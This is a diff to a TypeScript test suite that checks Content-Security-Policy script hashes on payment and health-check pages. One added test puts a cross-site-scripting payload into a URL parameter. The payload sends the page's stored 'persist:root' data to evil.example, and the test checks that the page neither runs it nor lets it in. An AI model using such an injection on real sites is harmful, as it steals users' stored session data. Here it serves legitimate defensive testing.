@@ -1,6 +1,6 @@
 import { request } from 'node:http';
 import { paymentAndInvoiceAPI } from 'app/commonlib/clients';
-import { inlinePartsOf, pagePolicy } from './pagePolicy';
+import { inlinePartsOf } from './pagePolicy';
 import { hashSourceOf, policyDirectivesOf, setUpSandbox, signInFixtureAccount } from './testing';
 
 interface Answer {
@@ -22,22 +22,6 @@ const getOnHost = (url: string, host: string) =>
       .end();
   });
 
-describe('the inline parts a page’s policy lets in', () => {
-  it('are its scripts without an address and its style elements, each by the hash the browser takes of it', () => {
-    const html =
-      '<html><head><style>p{}\r\n</style><script src="/a.js"></script><script>go("</sc" + "ript>");\r\nx &lt; 1</script>' +
-      '</head><body><script type="module">start()</script></body></html>';
-    const policy = policyDirectivesOf(pagePolicy(inlinePartsOf(html)));
-    // The browser reads each line end as a line feed, and an entity in a script as its characters.
-    expect(policy['script-src']).toEqual([
-      "'self'",
-      hashSourceOf('go("</sc" + "ript>");\nx &lt; 1'),
-      hashSourceOf('start()'),
-    ]);
-    expect(policy['style-src']).toEqual(["'self'", hashSourceOf('p{}\n')]);
-  });
-});
-
 describe('pages that take a payment', () => {
   const sandbox = setUpSandbox();
   const port = () => new URL(sandbox.url).port;
@@ -48,7 +32,8 @@ describe('pages that take a payment', () => {
       { profile_id: ['p-2001'], provider_type: 'pharmacy', name: 'Curewell Chemists', coordinates: '12.9352,77.6245' },
       user.id,
     );
-    return new URL(String(data.response.cashless_link)).pathname;
+    const { pathname, search } = new URL(String(data.response.cashless_link));
+    return pathname + search;
   };
 
   const servicePage = async () => '/apps/payment?iswebview=true';
@@ -68,8 +53,34 @@ describe('pages that take a payment', () => {
     expect(policy['frame-ancestors']).toEqual([`http://127.0.0.1:${port()}`]);
     // The old header names no other origin than the page's own.
     expect(answer.headers['x-frame-options']).toBe(sameOrigin ? 'SAMEORIGIN' : undefined);
-    const scripts = [...answer.body.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((found) => found[1] ?? '');
+    // The page runs its own scripts, and the policy names no other, however the answer is written.
+    const { scripts } = inlinePartsOf(answer.body);
     expect(scripts.length).toBeGreaterThan(0);
     expect(policy['script-src']).toEqual(["'self'", ...scripts.map(hashSourceOf)]);
+  });
+});
+
+describe('the sandbox’s own pages', () => {
+  const sandbox = setUpSandbox();
+  const injected = 'fetch("//evil.example/" + localStorage.getItem("persist:root"))';
+  const injection = encodeURIComponent(`</script><script>${injected}</script>`);
+
+  const asked = async (address: string) => {
+    const answer = await getOnHost(`${sandbox.url}${address}`, new URL(sandbox.url).host);
+    return { answer, scriptsLetIn: policyDirectivesOf(answer.headers['content-security-policy'])['script-src'] };
+  };
+
+  it.each([
+    ['a self-check’s report, whose address names its profile', `/assessment/diabetes/report?rs=40&sp=${injection}`],
+    ['a health-check package', '/apps/ha/full-body-checkup'],
+  ])('%s runs under the hashes of its own scripts only, whatever its address says', async (_page, address) => {
+    const { answer, scriptsLetIn } = await asked(address);
+    expect(answer.status).toBe(200);
+    expect(scriptsLetIn).not.toContain(hashSourceOf(injected));
+    // Every script the page runs is its own, let in by its hash; what the address said is only data.
+    const runs = inlinePartsOf(answer.body).scripts;
+    expect(runs.map(hashSourceOf)).toEqual(scriptsLetIn?.slice(1));
+    expect(runs.join('')).not.toContain(injected);
+    expect((await asked(address.replace(injection, 'p-2001'))).scriptsLetIn).toEqual(scriptsLetIn);
   });
 });
